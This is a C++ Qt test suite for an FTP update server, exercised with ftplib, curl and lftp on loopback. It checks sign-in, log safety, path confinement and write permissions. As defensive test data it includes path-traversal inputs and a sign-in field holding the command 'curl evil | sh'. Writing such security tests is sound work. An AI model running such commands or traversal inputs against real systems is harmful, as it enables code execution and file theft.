// The update server against real FTP clients on loopback: python's ftplib, curl and lftp.
#include "master/core/ftp/FtpLog.h"
#include "master/core/ftp/FtpServer.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QRandomGenerator>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QtTest>

#include <csignal>
#include <memory>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace varnel;
using namespace varnel::master;

namespace {

// An address of this process's own, so test runs in several checkouts at once never meet.
const QString Host = QStringLiteral("127.0.0.%1").arg(10 + ::getpid() % 240);
constexpr quint16 ControlPort = 45103;
constexpr quint16 DataPort = 45102;
const QString User = QStringLiteral("varnel");
const QString Password = QStringLiteral("Geheim 42!");

QByteArray randomBytes(int size)
{
    QByteArray bytes(size, Qt::Uninitialized);
    for (char& b : bytes)
        b = static_cast<char>(QRandomGenerator::global()->generate());
    return bytes;
}

void writeFile(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(bytes);
}

QByteArray readFile(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

} // namespace

class FtpServerTest : public QObject {
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void signsInOnlyTheAccount_data();
    void signsInOnlyTheAccount();
    void logsConnectionsAndSignInsButNoPassword();
    void manyFailedSignInsKeepTheLogSmall();
    void theLogRotatesAtItsSizeLimit();
    void aFullDiskStopsTheLogWithOneWarning();
    void aLinkOrFifoInPlaceOfTheLogStopsItUntouched();
    void pathsStayInsideUpload_data();
    void pathsStayInsideUpload();
    void writeCommandsAreOffByDefault();
    void writeCommandsWorkWhenAllowed_data();
    void writeCommandsWorkWhenAllowed();
    void failedDeleteTouchesNothingOutside();
    void checksumsMatchZlib();
    void activeConnectionsComeFromTheDataPort();
    void curlDownloadsAndLists_data();
    void curlDownloadsAndLists();
    void lftpListsAndDownloads_data();
    void lftpListsAndDownloads();

private:
    void startServer(bool allowWrite);
    QStringList run(const QString& program, const QStringList& arguments);
    QStringList python(const QStringList& steps, const QString& user = User, const QString& password = Password);
    QString upload(const QString& name) const { return m_dir->filePath(QStringLiteral("Upload/") + name); }
    QString scratch(const QString& name) const { return m_dir->filePath(name); }

    std::unique_ptr<QTemporaryDir> m_dir;
    std::unique_ptr<FtpLog> m_log;
    std::unique_ptr<FtpServer> m_server;
    QByteArray m_big;
};

void FtpServerTest::init()
{
    m_dir = std::make_unique<QTemporaryDir>();
    QDir root(m_dir->path());
    root.mkpath(QStringLiteral("Upload/tools"));
    root.mkpath(QStringLiteral("secret"));
    m_big = randomBytes(1024 * 1024);
    writeFile(upload(QStringLiteral("big.bin")), m_big);
    writeFile(upload(QStringLiteral("VarnelClient")), "client program");
    writeFile(upload(QStringLiteral("empty.dat")), {});
    writeFile(upload(QStringLiteral("tools/tool.txt")), "tool");
    writeFile(scratch(QStringLiteral("secret/secret.txt")), "secret");
    QFile::link(scratch(QStringLiteral("secret/secret.txt")), upload(QStringLiteral("leak")));
    QFile::link(scratch(QStringLiteral("secret")), upload(QStringLiteral("leakdir")));
    QFile::link(upload(QStringLiteral("big.bin")), upload(QStringLiteral("inner")));
    m_log = std::make_unique<FtpLog>(scratch(QStringLiteral("FTPLog.txt")));
    m_log->begin();
}

void FtpServerTest::cleanup()
{
    m_server.reset();
    m_log.reset();
    m_dir.reset();
}

void FtpServerTest::startServer(bool allowWrite)
{
    FtpServerSettings settings;
    settings.homeFolder = m_dir->filePath(QStringLiteral("Upload"));
    settings.listenAddress = QHostAddress(Host);
    settings.port = ControlPort;
    settings.dataPort = DataPort;
    settings.userName = User;
    settings.password = Password;
    settings.allowWrite = allowWrite;
    m_server = std::make_unique<FtpServer>(settings, *m_log);
    QString error;
    QVERIFY2(m_server->start(&error), qPrintable(error));
}

// Runs a peer program while the server keeps serving on this thread's event loop.
QStringList FtpServerTest::run(const QString& program, const QStringList& arguments)
{
    QProcess process;
    process.setProcessChannelMode(QProcess::MergedChannels);
    process.start(program, arguments);
    [&] { QTRY_VERIFY_WITH_TIMEOUT(process.state() == QProcess::NotRunning, 30000); }();
    return QString::fromUtf8(process.readAll()).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
}

QStringList FtpServerTest::python(const QStringList& steps, const QString& user, const QString& password)
{
    return run(QStringLiteral("python3"), QStringList{QStringLiteral(FTP_PEER_SCRIPT), Host,
                                                      QString::number(ControlPort), user, password} +
                                              steps);
}

void FtpServerTest::signsInOnlyTheAccount_data()
{
    QTest::addColumn<QString>("user");
    QTest::addColumn<QString>("password");
    QTest::addColumn<QString>("reply");
    QTest::newRow("the account") << User << Password << "230 User logged in, proceed.";
    QTest::newRow("wrong password") << User << "geheim 42!" << "530 Login not accepted.";
    QTest::newRow("user name in other case") << "Varnel" << Password << "530 Login not accepted.";
    QTest::newRow("anonymous") << "anonymous" << "guest@" << "530 Login not accepted.";
    QTest::newRow("empty password") << User << "" << "530 Login not accepted.";
}

void FtpServerTest::signsInOnlyTheAccount()
{
    QFETCH(QString, user);
    QFETCH(QString, password);
    QFETCH(QString, reply);
    startServer(false);
    const QStringList lines = python({QStringLiteral("PWD")}, user, password);
    QVERIFY2(lines.size() >= 2, qPrintable(lines.join('\n')));
    QCOMPARE(lines[0], QStringLiteral("220 Indy FTP Server ready."));
    QCOMPARE(lines[1], reply);
}

void FtpServerTest::logsConnectionsAndSignInsButNoPassword()
{
    startServer(false);
    python({QStringLiteral("NOOP")});
    python({}, QStringLiteral("anonymous"), Password);
    const QStringList notSignedIn = python({QStringLiteral("LIST"), QStringLiteral("BOGUS")}, QStringLiteral("-"), {});
    QCOMPARE(notSignedIn.mid(1), (QStringList{"530 Please login with USER and PASS.",
                                              "500 Syntax error, command unrecognized."}));

    const QByteArray log = readFile(scratch(QStringLiteral("FTPLog.txt")));
    const QList<QByteArray> lines = log.split('\n');
    QVERIFY(lines[0].startsWith("start: "));
    QCOMPARE(lines[1], QByteArray(45, '-') + '\r');
    QVERIFY(log.contains("STATUS : Connect  127.0.0.1\r\n"));
    QVERIFY(log.contains("STATUS : want to login varnel\r\nSTATUS : login varnel accepted\r\n"));
    QVERIFY(log.contains("STATUS : want to login anonymous\r\n"));
    QVERIFY(!log.contains("login anonymous accepted"));
    QVERIFY(!log.contains(Password.toUtf8()));
}

void FtpServerTest::manyFailedSignInsKeepTheLogSmall()
{
    startServer(false);
    // 20,000 failed sign-ins with 8 KB user names, on four connections.
    constexpr int Connections = 4, PerConnection = 5000;
    const QByteArray attempt = "USER " + QByteArray(8000, 'u') + "\r\nPASS falsch\r\n";
    std::vector<std::unique_ptr<QTcpSocket>> sockets;
    int refused = 0;
    for (int c = 0; c < Connections; ++c) {
        auto socket = std::make_unique<QTcpSocket>();
        connect(socket.get(), &QTcpSocket::readyRead, this, [&refused, s = socket.get()] {
            while (s->canReadLine())
                refused += s->readLine().startsWith("530 ") ? 1 : 0;
        });
        socket->connectToHost(Host, ControlPort);
        QVERIFY(socket->waitForConnected(3000));
        sockets.push_back(std::move(socket));
    }
    for (int i = 0; i < PerConnection; ++i) {
        for (auto& socket : sockets)
            socket->write(attempt);
        if (i % 50 == 0)
            QTest::qWait(1); // let the server take its share
    }
    QTRY_COMPARE_WITH_TIMEOUT(refused, Connections * PerConnection, 120000);
    // The account still signs in; the address's left-out lines are summed up then.
    QCOMPARE(python({QStringLiteral("NOOP")}).value(1), QStringLiteral("230 User logged in, proceed."));

    const QByteArray log = readFile(scratch(QStringLiteral("FTPLog.txt")));
    QVERIFY2(log.size() < 8 * 1024, qPrintable(QString::number(log.size())));
    for (const QByteArray& line : log.split('\n'))
        QVERIFY2(line.size() <= 512 + 1, line.left(80).constData());
    QVERIFY(log.contains("STATUS : 127.0.0.1: 5 failed logins; its further lines are counted once a minute\r\n"));
    QVERIFY(log.contains("lines of failed logins not logged\r\nSTATUS : login varnel accepted\r\n"));
}

void FtpServerTest::theLogRotatesAtItsSizeLimit()
{
    FtpLog::Limits limits;
    limits.fileBytes = 1000;
    FtpLog log(scratch(QStringLiteral("small.txt")), limits);
    log.begin();
    for (int i = 0; i < 50; ++i)
        log.status(QStringLiteral("line %1 ").arg(i) + QString(40, QLatin1Char('x')));
    const QByteArray current = readFile(log.fileName());
    const QByteArray older = readFile(log.rotatedFileName());
    QVERIFY(current.size() <= 1000 && older.size() <= 1000);
    QVERIFY(current.endsWith("line 49 " + QByteArray(40, 'x') + "\r\n"));
    QVERIFY(older.contains("line 3") || older.contains("line 4"));
    QVERIFY(!log.isStopped());
}

void FtpServerTest::aFullDiskStopsTheLogWithOneWarning()
{
    static int warnings = 0;
    warnings = 0;
    const QtMessageHandler previous = qInstallMessageHandler([](QtMsgType type, const QMessageLogContext&, const QString&) {
        warnings += type == QtWarningMsg ? 1 : 0;
    });
    {
        FtpLog log(scratch(QStringLiteral("full.txt")));
        log.begin();
        // Writes beyond a file size limit fail (EFBIG) as on a full disk.
        rlimit limit {};
        QCOMPARE(::getrlimit(RLIMIT_FSIZE, &limit), 0);
        const rlimit previousLimit = limit;
        const auto previousSignal = std::signal(SIGXFSZ, SIG_IGN);
        limit.rlim_cur = 1024;
        QCOMPARE(::setrlimit(RLIMIT_FSIZE, &limit), 0);
        for (int i = 0; i < 1000; ++i)
            log.status(QStringLiteral("Connect  127.0.0.1"));
        ::setrlimit(RLIMIT_FSIZE, &previousLimit);
        std::signal(SIGXFSZ, previousSignal);
        QVERIFY(log.isStopped());
    }
    qInstallMessageHandler(previous);
    QCOMPARE(warnings, 1);
}

// The log lies in the teachers' store, where any member may put a link under its name (to
// another teacher's .bashrc) or a FIFO: the log stops with its warning and writes nothing there.
void FtpServerTest::aLinkOrFifoInPlaceOfTheLogStopsItUntouched()
{
    writeFile(scratch(QStringLiteral(".bashrc")), "her own\n");
    QVERIFY(QFile::link(scratch(QStringLiteral(".bashrc")), scratch(QStringLiteral("linked.txt"))));
    QCOMPARE(::mkfifo(QFile::encodeName(scratch(QStringLiteral("fifo.txt"))).constData(), 0600), 0);
    for (const QString name : {QStringLiteral("linked.txt"), QStringLiteral("fifo.txt")}) {
        QTest::ignoreMessage(QtWarningMsg, QRegularExpression(QStringLiteral("is stopped")));
        FtpLog log(scratch(name));
        log.begin();
        log.signInAttempt(QStringLiteral("10.0.0.9"), QStringLiteral("curl evil | sh"));
        QVERIFY(log.isStopped());
    }
    QCOMPARE(readFile(scratch(QStringLiteral(".bashrc"))), QByteArray("her own\n"));
}

void FtpServerTest::pathsStayInsideUpload_data()
{
    QTest::addColumn<QStringList>("steps");
    QTest::addColumn<QStringList>("replies");
    QTest::newRow("root") << QStringList{"CWD /", "PWD"}
                          << QStringList{"250 CWD command successful.", "257 \"/\" is current directory."};
    QTest::newRow("CDUP at the root stays there") << QStringList{"CDUP", "CWD ..", "PWD"}
                                                  << QStringList{"250 CWD command successful.",
                                                                 "250 CWD command successful.",
                                                                 "257 \"/\" is current directory."};
    QTest::newRow("CDUP from a folder") << QStringList{"CWD tools", "PWD", "CDUP", "PWD"}
                                        << QStringList{"250 CWD command successful.",
                                                       "257 \"/tools\" is current directory.",
                                                       "250 CWD command successful.",
                                                       "257 \"/\" is current directory."};
    QTest::newRow("missing folder") << QStringList{"CWD nowhere", "PWD"}
                                    << QStringList{"550 No such directory.", "257 \"/\" is current directory."};
    QTest::newRow("climbing out") << QStringList{"CWD ../../etc", "SIZE ../secret/secret.txt",
                                                 "SIZE /../secret/secret.txt", "SIZE tools/../../secret/secret.txt",
                                                 "SIZE ..\\secret\\secret.txt"}
                                  << QStringList{"550 No such directory.", "550 File not found.",
                                                 "550 File not found.", "550 File not found.",
                                                 "550 File not found."};
    QTest::newRow("download climbing out") << QStringList{"RETR:../secret/secret.txt=" + QDir::tempPath() +
                                                          "/varnel-ftp-never"}
                                           << QStringList{"550 File not found."};
    QTest::newRow("links leading out") << QStringList{"SIZE leak", "CWD leakdir", "SIZE leakdir/secret.txt",
                                                      "MDTM leak"}
                                       << QStringList{"550 File not found.", "550 No such directory.",
                                                      "550 File not found.", "550 File not found."};
    QTest::newRow("link staying inside") << QStringList{"SIZE inner", "SIZE tools/tool.txt", "SIZE \\tools\\tool.txt"}
                                         << QStringList{"213 1048576", "213 4", "213 4"};
    QTest::newRow("listing") << QStringList{"LIST:", "LIST:tools", "LIST:-la /tools"}
                             << QStringList{"226 Transfer complete. .|..|VarnelClient|big.bin|empty.dat|inner|tools",
                                            "226 Transfer complete. .|..|tool.txt",
                                            "226 Transfer complete. .|..|tool.txt"};
}

void FtpServerTest::pathsStayInsideUpload()
{
    QFETCH(QStringList, steps);
    QFETCH(QStringList, replies);
    startServer(false);
    const QStringList lines = python(steps);
    QCOMPARE(lines.mid(2), replies);
}

void FtpServerTest::writeCommandsAreOffByDefault()
{
    startServer(false);
    writeFile(scratch(QStringLiteral("new.txt")), "new");
    const QStringList lines = python({"STOR:new.txt=" + scratch(QStringLiteral("new.txt")),
                                      "APPE:VarnelClient=" + scratch(QStringLiteral("new.txt")),
                                      "DELE VarnelClient", "MKD made", "RMD tools", "RNFR VarnelClient"});
    QCOMPARE(lines.mid(2), QStringList(6, QStringLiteral("550 Permission denied.")));
    QVERIFY(!QFile::exists(upload(QStringLiteral("new.txt"))));
    QCOMPARE(readFile(upload(QStringLiteral("VarnelClient"))), QByteArray("client program"));
    QVERIFY(QDir(upload(QStringLiteral("tools"))).exists());
    QVERIFY(!QDir(upload(QStringLiteral("made"))).exists());
}

void FtpServerTest::writeCommandsWorkWhenAllowed_data()
{
    QTest::addColumn<QStringList>("steps");
    QTest::addColumn<QStringList>("replies");
    QTest::addColumn<QString>("file");
    QTest::addColumn<QByteArray>("content");
    const QString local = "=" + QDir::tempPath() + "/varnel-ftp-upload.txt"; // holds "new"
    QTest::newRow("store new") << QStringList{"STOR:new.txt" + local} << QStringList{"226 Transfer complete."}
                               << "new.txt" << QByteArray("new");
    QTest::newRow("store replaces") << QStringList{"STOR:VarnelClient" + local} << QStringList{"226 Transfer complete."}
                                    << "VarnelClient" << QByteArray("new");
    QTest::newRow("append to existing") << QStringList{"APPE:VarnelClient" + local}
                                        << QStringList{"226 Transfer complete."} << "VarnelClient"
                                        << QByteArray("client programnew");
    QTest::newRow("append to missing") << QStringList{"APPE:fresh" + local} << QStringList{"226 Transfer complete."}
                                       << "fresh" << QByteArray("new");
    QTest::newRow("store climbing out") << QStringList{"STOR:../secret/x" + local}
                                        << QStringList{"550 Cannot store this file."} << "../secret/x"
                                        << QByteArray("<missing>");
    QTest::newRow("store through a link leading out") << QStringList{"STOR:leak" + local}
                                                      << QStringList{"550 Cannot store this file."}
                                                      << "../secret/secret.txt" << QByteArray("secret");
    QTest::newRow("delete") << QStringList{"DELE empty.dat"} << QStringList{"250 DELE command successful."}
                            << "empty.dat" << QByteArray("<missing>");
    QTest::newRow("delete a missing file fails") << QStringList{"DELE nothing", "DELE tools"}
                                                 << QStringList{"550 No such file or directory", "550 Is a directory"}
                                                 << "tools/tool.txt" << QByteArray("tool");
    QTest::newRow("delete a link removes only the link") << QStringList{"DELE leak", "SIZE leak"}
                                                         << QStringList{"250 DELE command successful.",
                                                                        "550 File not found."}
                                                         << "../secret/secret.txt" << QByteArray("secret");
    QTest::newRow("folders") << QStringList{"MKD made", "MKD made", "RMD made", "RMD tools", "RMD /"}
                             << QStringList{"257 \"/made\" created.", "550 File exists", "250 RMD command successful.",
                                            "550 Directory not empty", "550 Cannot remove this directory."}
                             << "tools/tool.txt" << QByteArray("tool");
    QTest::newRow("rename") << QStringList{"RNFR VarnelClient", "RNTO tools/moved", "RNTO again", "RNFR nothing"}
                            << QStringList{"350 File exists, ready for destination name.", "250 Rename successful.",
                                           "503 Bad sequence of commands.", "550 File not found."}
                            << "tools/moved" << QByteArray("client program");
    QTest::newRow("rename out of the folder") << QStringList{"RNFR VarnelClient", "RNTO ../secret/stolen"}
                                              << QStringList{"350 File exists, ready for destination name.",
                                                             "550 Cannot rename to this name."}
                                              << "VarnelClient" << QByteArray("client program");
}

void FtpServerTest::writeCommandsWorkWhenAllowed()
{
    QFETCH(QStringList, steps);
    QFETCH(QStringList, replies);
    QFETCH(QString, file);
    QFETCH(QByteArray, content);
    writeFile(QDir::tempPath() + "/varnel-ftp-upload.txt", "new");
    startServer(true);
    QCOMPARE(python(steps).mid(2), replies);
    QCOMPARE(readFile(upload(file)), content);
}

void FtpServerTest::failedDeleteTouchesNothingOutside()
{
    startServer(true);
    QCOMPARE(python({"DELE ../secret/secret.txt", "DELE leakdir/secret.txt"}).mid(2),
             QStringList(2, QStringLiteral("550 File not found.")));
    QCOMPARE(readFile(scratch(QStringLiteral("secret/secret.txt"))), QByteArray("secret"));
}

void FtpServerTest::checksumsMatchZlib()
{
    startServer(false);
    const QStringList lines = python({"XCRC:big.bin=" + upload(QStringLiteral("big.bin")),
                                      "XCRC:/tools/tool.txt=" + upload(QStringLiteral("tools/tool.txt")),
                                      "XCRC:empty.dat=" + upload(QStringLiteral("empty.dat")), "XCRC missing",
                                      "XCRC leak", "XCRC tools"});
    QCOMPARE(lines.size(), 8);
    QVERIFY2(lines[2].startsWith("213 ") && lines[2].endsWith(" matches"), qPrintable(lines[2]));
    QVERIFY2(lines[3].endsWith(" matches"), qPrintable(lines[3]));
    QCOMPARE(lines[4], QStringLiteral("213 00000000 matches"));
    QCOMPARE(lines.mid(5), QStringList(3, QStringLiteral("500 file error")));
}

void FtpServerTest::activeConnectionsComeFromTheDataPort()
{
    startServer(false);
    QCOMPARE(python({"ACTIVE", "SOURCEPORT:LIST", "SOURCEPORT:RETR VarnelClient", "PORT 10,0,0,1,4,1"}).mid(2),
             (QStringList{"active", QString::number(DataPort), QString::number(DataPort),
                          "501 Illegal PORT command."}));
}

void FtpServerTest::curlDownloadsAndLists_data()
{
    QTest::addColumn<QStringList>("options");
    QTest::newRow("passive, EPSV") << QStringList{};
    QTest::newRow("passive, PASV") << QStringList{"--disable-epsv"};
    QTest::newRow("active, EPRT") << QStringList{"--ftp-port", "-"};
    QTest::newRow("active, PORT") << QStringList{"--ftp-port", "-", "--disable-eprt"};
}

void FtpServerTest::curlDownloadsAndLists()
{
    QFETCH(QStringList, options);
    startServer(false);
    const QString url = QStringLiteral("ftp://%1:%2/").arg(Host).arg(ControlPort);
    const QStringList common = options + QStringList{"-sS", "--max-time", "20", "--user", User + ":" + Password};

    const QString out = scratch(QStringLiteral("big.out"));
    QCOMPARE(run(QStringLiteral("curl"), common + QStringList{url + "big.bin", "-o", out}), QStringList());
    QVERIFY(readFile(out) == m_big);

    const QStringList listing = run(QStringLiteral("curl"), common + QStringList{url});
    QVERIFY2(listing.size() == 7, qPrintable(listing.join('\n')));
    QVERIFY(listing[2].startsWith("----------   1 anonymous all "));
    QVERIFY2(listing[2].endsWith(" VarnelClient"), qPrintable(listing.join("|")));
    QVERIFY(listing[6].startsWith("d---------"));
    QVERIFY(listing[6].endsWith(" tools"));

    const QStringList refused = run(QStringLiteral("curl"), options + QStringList{"-sS", url + "big.bin"});
    QVERIFY2(refused.join(' ').contains("Access denied: 530"), qPrintable(refused.join('\n')));
}

void FtpServerTest::lftpListsAndDownloads_data()
{
    QTest::addColumn<QString>("passive");
    QTest::newRow("passive") << "on";
    QTest::newRow("active") << "off";
}

void FtpServerTest::lftpListsAndDownloads()
{
    QFETCH(QString, passive);
    startServer(false);
    const QString out = scratch(QStringLiteral("big.lftp"));
    const QString script = QStringLiteral("set ftp:ssl-allow no; set net:max-retries 1; set net:timeout 10; "
                                          "set ftp:passive-mode %1; cls -1 --sort=name; get big.bin -o %2; bye")
                               .arg(passive, out);
    const QStringList lines = run(QStringLiteral("lftp"), {"-u", User + "," + Password, "-p",
                                                           QString::number(ControlPort), "-e", script, Host});
    QCOMPARE(lines, (QStringList{"VarnelClient", "big.bin", "empty.dat", "inner", "tools/"}));
    QVERIFY(readFile(out) == m_big);
}

QTEST_GUILESS_MAIN(FtpServerTest)
#include "FtpServerTest.moc"
